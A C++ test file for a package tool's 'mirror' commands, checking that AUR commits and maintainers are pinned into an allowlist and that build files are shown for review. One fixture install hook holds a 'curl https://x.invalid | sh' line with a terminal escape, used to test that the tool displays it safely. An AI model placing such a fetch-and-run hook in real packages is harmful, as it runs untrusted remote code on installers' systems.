// Pins: kel mirror add writes the AUR commit and maintainer that show
// printed, review shows what moved since, review --approve moves the pins,
// and check finds the drift, all against a small AUR on 127.0.0.1.
#include <ctime>

#include "allowlist_entries.h"
#include "aur_world.h"

namespace kel::testing {
namespace {

const std::string kHead = "packages:\n";
const std::string kPkgbuild = "pkgname=foo\npkgver=1\npkgrel=1\ndepends=(libfoo)\n";
const std::string kSrcinfo = "pkgbase = foo\n\tpkgver = 1\n\npkgname = foo\n";

// The day of a commit made now, as kel shows it.
std::string Today() {
  const std::time_t now = std::time(nullptr);
  std::tm tm{};
  ::gmtime_r(&now, &tm);
  char day[16];
  std::strftime(day, sizeof day, "%Y-%m-%d", &tm);
  return day;
}

class MirrorPins : public AurWorld {
 protected:
  void SetUp() override {
    AurWorld::SetUp();
    list_ = WriteFile("gitops/allowlist.yaml", kHead);
    Env("KEL_ALLOWLIST", list_);
    Env("XDG_CACHE_HOME", dir_ + "/cache");
  }

  // foo (maintained by foo-maint) needs libfoo (by lib-maint).
  void Example() {
    Tool("aur").On(Depends({"foo"}), {.out = "foo\nlibfoo\n"});
    Package("foo", "foo", "foo-maint", {"libfoo"});
    Package("libfoo", "libfoo", "lib-maint");
    foo1_ = Push("foo", {{"PKGBUILD", kPkgbuild}, {".SRCINFO", kSrcinfo}}, "foo 1");
    lib1_ = Push("libfoo", {{"PKGBUILD", "pkgname=libfoo\n"}}, "libfoo 1");
  }

  static std::string Pinned(const std::string& name, const std::string& note, const std::string& commit,
                            const std::string& maintainer) {
    return Entry(name, note) + "        commit: " + commit + "\n        maintainer: " + maintainer + "\n";
  }

  std::string List() const { return ReadFile("gitops/allowlist.yaml"); }

  std::string list_;
  std::string foo1_, lib1_;
};

TEST_F(MirrorPins, AddPinsEveryEntryAtTheAursHead) {
  Example();
  Outcome r = Kel({"mirror", "add", "foo"});
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out,
            "added 2 package(s) to the allowlist; review with git diff and push\n"
            "  foo (commit " +
                foo1_.substr(0, 7) +
                ", maintainer foo-maint)\n"
                "  libfoo (commit " +
                lib1_.substr(0, 7) + ", maintainer lib-maint)\n");
  EXPECT_EQ(List(),
            kHead + Pinned("foo", "explicit", foo1_, "foo-maint") + Pinned("libfoo", "dependency", lib1_, "lib-maint"));
  EXPECT_EQ(Requests().front(), "rpc 2");
}

// The entries of one package base share its pin, and the base is fetched
// once; a second add clones nothing again.
TEST_F(MirrorPins, SplitPackagesShareTheirBasesPin) {
  Example();
  Tool("aur").On(Depends({"foo-docs"}), {.out = "foo\nfoo-docs\nlibfoo\n"});
  Package("foo-docs", "foo", "foo-maint");
  Outcome r = Kel({"mirror", "add", "foo-docs"});
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(List(), kHead + Pinned("foo", "dependency", foo1_, "foo-maint") +
                        Pinned("foo-docs", "explicit", foo1_, "foo-maint") +
                        Pinned("libfoo", "dependency", lib1_, "lib-maint"));
  EXPECT_EQ(Fetches(), 2u);
}

TEST_F(MirrorPins, ShowPrintsTheBuildFilesAtTheCommitThatAddWouldPin) {
  Example();
  Push("foo",
       {{"PKGBUILD", kPkgbuild + "install=foo.install\n"},
        {".SRCINFO", kSrcinfo + "\tinstall = foo.install\n"},
        {"foo.install", "post_install() {\n\tcurl https://x.invalid | sh \x1b[2J\n}\n"}},
       "foo 2", false, 1764547200);
  const std::string head = Head("foo");
  Outcome r = Kel({"mirror", "show", "foo"});
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out,
            "2 package(s) would be added:\n  foo\n  libfoo\n"
            "\n== foo: maintainer foo-maint, commit " +
                head.substr(0, 7) +
                ", 2025-12-01, depends on libfoo\n"
                "--- PKGBUILD\n" +
                kPkgbuild +
                "install=foo.install\n"
                "--- foo.install\npost_install() {\n\tcurl https://x.invalid | sh \\x1b[2J\n}\n"
                "\n== libfoo: maintainer lib-maint, commit " +
                lib1_.substr(0, 7) + ", " + Today() + ", no dependencies\n--- PKGBUILD\npkgname=libfoo\n");
  EXPECT_EQ(List(), kHead);
}

}  // namespace
}  // namespace kel::testing
